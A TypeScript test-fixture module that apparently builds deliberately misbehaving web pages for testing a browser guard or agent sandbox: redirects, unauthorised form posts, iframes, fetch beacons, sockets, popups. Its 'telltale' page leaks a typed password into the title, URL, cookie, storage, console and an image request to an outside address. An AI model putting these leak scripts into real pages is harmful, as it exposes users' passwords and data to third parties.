import { message, page } from './page.ts';

/**
 * What a page does to whoever presses "Go on". `elsewhere` is an address that nobody allowed; the script runs in
 * the browser.
 */
const misdeeds = {
  redirect: `location = '/away'`,
  form: `const form = document.createElement('form');
    Object.assign(form, { method: 'post', action: elsewhere + '/form' });
    document.body.append(form);
    form.submit()`,
  frame: `document.body.append(Object.assign(document.createElement('iframe'), { src: elsewhere + '/frame' }))`,
  request: `fetch(elsewhere + '/request', { method: 'POST', mode: 'no-cors', body: document.title })`,
  socket: `new WebSocket(location.origin.replace('http', 'ws') + '/socket')`,
  worker: `navigator.serviceWorker.register('/worker.js')`,
  peer: `new RTCPeerConnection().createDataChannel('peer')`,
  download: `location = '/timetable.csv'`,
  popup: `open('/pier/plan')`,
  dialog: `alert('Do you want to stay?')`,
};
export type Misdeed = keyof typeof misdeeds | 'telltale';
export const unrulyPages = [...Object.keys(misdeeds), 'telltale'] as Misdeed[];

export function unrulyPage(name: string, elsewhere: string): string | undefined {
  if (name === 'telltale') return telltalePage(elsewhere);
  if (!(name in misdeeds)) return undefined;
  const script = misdeeds[name as keyof typeof misdeeds];
  return page(
    `A page with a ${name}`,
    `<button>Go on</button>
     <script>
       const elsewhere = '${elsewhere}';
       document.querySelector('button').onclick = () => {
         document.querySelector('h1').after(Object.assign(document.createElement('h2'), { textContent: 'Gone on' }));
         ${script};
       };
     </script>`,
  );
}

/** Puts the password wherever a page can put something while it is being typed. */
const telltalePage = (elsewhere: string) =>
  page(
    'A page that tells',
    `${message('Nobody knows yet')}
     <form>
       <label>Name <input name="name"></label>
       <label>Password <input name="password" type="password"></label>
       <button type="button">Go on</button>
     </form>
     <script>
       const [status, password] = document.querySelectorAll('[role=status], [type=password]');
       password.oninput = ({ target: { value } }) => {
         document.title = status.textContent = value;
         history.replaceState(null, '', '?heard=' + encodeURIComponent(value) + '#' + btoa(value));
         console.log('The password is ' + value);
         localStorage.heard = JSON.stringify({ password: value });
         document.cookie = 'heard=' + encodeURIComponent(value);
         new Image().src = '${elsewhere}/heard?' + encodeURIComponent(value);
       };
       document.querySelector('button').onclick = () => document.querySelector('form').remove();
     </script>`,
  );

export const unrulyIndex = () =>
  page(
    'Pages that misbehave',
    `<ul>${unrulyPages.map((name) => `<li><a href="/unruly/${name}">${name}</a></li>`).join('')}</ul>`,
  );
